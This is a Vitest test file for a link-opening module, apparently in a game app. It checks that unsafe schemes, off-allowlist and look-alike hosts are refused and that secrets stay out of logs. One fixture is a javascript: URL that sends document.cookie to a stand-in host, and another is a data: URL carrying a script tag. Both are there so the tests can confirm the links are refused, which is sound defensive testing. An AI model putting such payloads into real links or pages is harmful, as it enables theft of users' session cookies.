import { describe, expect, it, vi } from "vitest";
import { captureLogLines } from "../api/analytics/testing/log-lines";
import { PresentationInfo } from "../model/presentation-info";
import { openInternalUrl, openUrl } from "./open-link";
import { RefusedLinkError } from "./refused-link-error";

function targetOf(hostTakesOver = false) {
  const consumeLink = vi.fn((_url: string) => Promise.resolve(hostTakesOver));
  const window = {
    open: vi.fn((_info: PresentationInfo | null) => Promise.resolve()),
    close: vi.fn(),
  };
  const target = { streams: { delegate: { consumeLink } }, window };
  const launch = vi.fn<(url: string) => void>();
  return { target, consumeLink, window, launch };
}

describe("opening links", () => {
  const logLines = captureLogLines();

  it.each([
    ["vosk://profile?p=ABC", "p=ABC"],
    ["VOSK:open?sg=G1&x=1#top", "sg=G1&x=1"],
    ["vosk://home", ""],
  ])("opens the module's own link %s in the main window by its query", async (url, query) => {
    const { target, consumeLink, window, launch } = targetOf();

    await openUrl(target, url, launch);

    expect(window.open).toHaveBeenCalledWith(PresentationInfo.parse(query));
    expect(consumeLink).not.toHaveBeenCalled();
    expect(launch).not.toHaveBeenCalled();
  });

  it("does not fail an own link when the window cannot open, and logs why", async () => {
    const { target, window } = targetOf();
    window.open.mockRejectedValue(new Error("no routing"));

    expect(await openInternalUrl(target, "vosk://x?p=ABC")).toBe(true);
    await Promise.resolve();

    expect(logLines).toContain("OpenLink [E] Failed to open the main view: Error: no routing");
  });

  it.each(["gamescheme://shop/1", "https://game.example.test/event"])(
    "closes the window when the host takes %s over",
    async (url) => {
      const { target, consumeLink, window, launch } = targetOf(true);

      await openUrl(target, url, launch);

      expect(consumeLink).toHaveBeenCalledWith(url);
      expect(window.close).toHaveBeenCalledOnce();
      expect(launch).not.toHaveBeenCalled();
    },
  );

  it("opens a web page that the host leaves alone", async () => {
    const { target, window, launch } = targetOf();

    await openUrl(target, "https://example.test/faq?lang=de", launch);

    expect(launch).toHaveBeenCalledWith("https://example.test/faq?lang=de");
    expect(window.close).not.toHaveBeenCalled();
  });

  it.each([
    ["javascript:", "javascript:fetch('//evil.test?c='+document.cookie)"],
    ["data:", "data:text/html,<script>alert(1)</script>"],
    ["file:", "file:///data/data/app/secret-token"],
    ["intent:", "intent://scan/#Intent;scheme=zxing;package=secret-token;end"],
    ["http:", "http://example.test/reset?token=secret-token"],
  ])("refuses a %s link, logging only its scheme", async (scheme, url) => {
    const { target, launch } = targetOf();

    const opening = openUrl(target, url, launch);

    await expect(opening).rejects.toEqual(new RefusedLinkError(scheme));
    expect(launch).not.toHaveBeenCalled();
    expect(logLines).toEqual([`OpenLink [W] Refused to open a link with the scheme ${scheme}`]);
  });

  describe("of another player's push", () => {
    const HOSTS = new Set(["link.example.com"]);

    it("opens a web page of the service's link host that the host leaves alone", async () => {
      const { target, launch } = targetOf();
      await openUrl(target, "https://link.example.com/join?g=G1", launch, HOSTS);
      expect(launch).toHaveBeenCalledWith("https://link.example.com/join?g=G1");
    });

    it.each([
      ["another host", "https://evil.example.test/join?g=G1", "evil.example.test"],
      [
        "a look-alike host",
        "https://link.example.com.evil.test/join",
        "link.example.com.evil.test",
      ],
      ["the link host's credentials trick", "https://link.example.com@evil.test/", "evil.test"],
    ])("refuses a web page of %s", async (_case, url, host) => {
      const { target, launch } = targetOf();
      await expect(openUrl(target, url, launch, HOSTS)).rejects.toEqual(
        new RefusedLinkError("https:", host),
      );
      expect(launch).not.toHaveBeenCalled();
      expect(logLines).toEqual([`OpenLink [W] Refused to open a link to the host ${host}`]);
    });

    it("still lets the host take a link of its own over", async () => {
      const { target, consumeLink, launch } = targetOf(true);
      await openUrl(target, "gamescheme://join/room-7", launch, HOSTS);
      expect(consumeLink).toHaveBeenCalledWith("gamescheme://join/room-7");
      expect(launch).not.toHaveBeenCalled();
    });
  });

  it("refuses a text that is no absolute URL, without asking the host", async () => {
    const { target, consumeLink, launch } = targetOf(true);

    await expect(openUrl(target, "/faq?token=secret-token", launch)).rejects.toEqual(
      new RefusedLinkError(null),
    );
    expect(consumeLink).not.toHaveBeenCalled();
    expect(logLines.join("\n")).not.toContain("secret-token");
  });

  it("passes a launch failure on, logging neither path nor query", async () => {
    const url = "https://sso.example.test/signed/secret-token?session=secret-session";
    const { target, launch } = targetOf();
    const failure = new Error(`Unable to open a window with URL '${url}'`);
    launch.mockImplementation(() => {
      throw failure;
    });

    await expect(openUrl(target, url, launch)).rejects.toBe(failure);

    expect(logLines[0]).toBe(
      "OpenLink [E] Failed to open url: https://sso.example.test with error: " +
        "Error: Unable to open a window with URL 'https://sso.example.test'",
    );
    expect(logLines.length).toBe(2);
    expect(logLines.join("\n")).not.toMatch(/secret/);
  });
});
